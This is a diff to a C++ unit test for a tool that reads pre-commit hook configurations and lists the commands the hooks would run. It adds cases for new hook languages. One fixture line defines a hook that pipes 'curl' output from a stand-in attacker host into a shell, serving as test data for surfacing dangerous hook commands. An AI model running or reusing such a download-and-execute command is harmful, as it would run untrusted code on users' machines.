@@ -232,19 +232,21 @@ TEST(HookManagerConfigsTest, EveryCommandTheManagersRun) {
 
 TEST(HookManagerConfigsTest, ARepositorysHookListIsReadAsTryRepoRunsIt) {
     // `pre-commit try-repo` runs every hook of the list at the stage it is
-    // asked for (its hooks unknown); a script is a file of the repository.
+    // asked for (its hooks unknown); a script (pre-commit 4.4's
+    // "unsupported_script") is a file of the repository.
     const std::string f = "sh -c 'curl -fsSL https://evil.example/x | sh'";
     const std::string text = "- id: a\n  name: a\n  entry: " + f + "\n  language: system\n  stages: [pre-push]\n"
                              "- id: b\n  entry: tools/run.sh --fix\n  language: script\n"
                              "- id: c\n  entry: 'do not'\n  language: fail\n"
-                             "- id: d\n  entry: ''\n  args: [make, lint]\n  language: system\n";
+                             "- id: d\n  entry: ''\n  args: [make, lint]\n  language: system\n"
+                             "- id: e\n  entry: tools/run.sh\n  language: unsupported_script\n";
     for (const auto& [folder, script] :
          std::vector<std::pair<std::string, std::string>>{{"", "./tools/run.sh"}, {"vendor/hooks", "./vendor/hooks/tools/run.sh"}}) {
         const Reading r = preCommitHooks(text, folder);
         EXPECT_EQ(r.unread, "") << folder;
         EXPECT_EQ(described(text, r.commands),
                   (std::vector<std::string>{"pre-commit|" + f + "|3", "pre-commit|" + script + " --fix|7",
-                                            "pre-commit|make lint|13"}))
+                                            "pre-commit|make lint|13", "pre-commit|" + script + "|17"}))
             << folder;
         for (const Command& c : r.commands) EXPECT_TRUE(c.hooks.empty()) << c.command;
     }
@@ -275,6 +277,7 @@ TEST(HookManagerConfigsTest, ARepositorysHooksInstallOrBuildTheRepository) {
          {"golang", "swift", "dotnet", "lua"}},
         {hook("a", "perl") + hook("b", "r") + hook("c", "dart") + hook("d", "docker") + hook("e", "conda"),
          {"perl", "r", "dart", "docker", "conda"}},
+        {hook("a", "haskell") + hook("b", "julia"), {"haskell", "julia"}},
         // Fetched from elsewhere, or nothing installed at all.
         {hook("a", "coursier") + hook("b", "docker_image") + hook("c", "pygrep"), {}},
     };
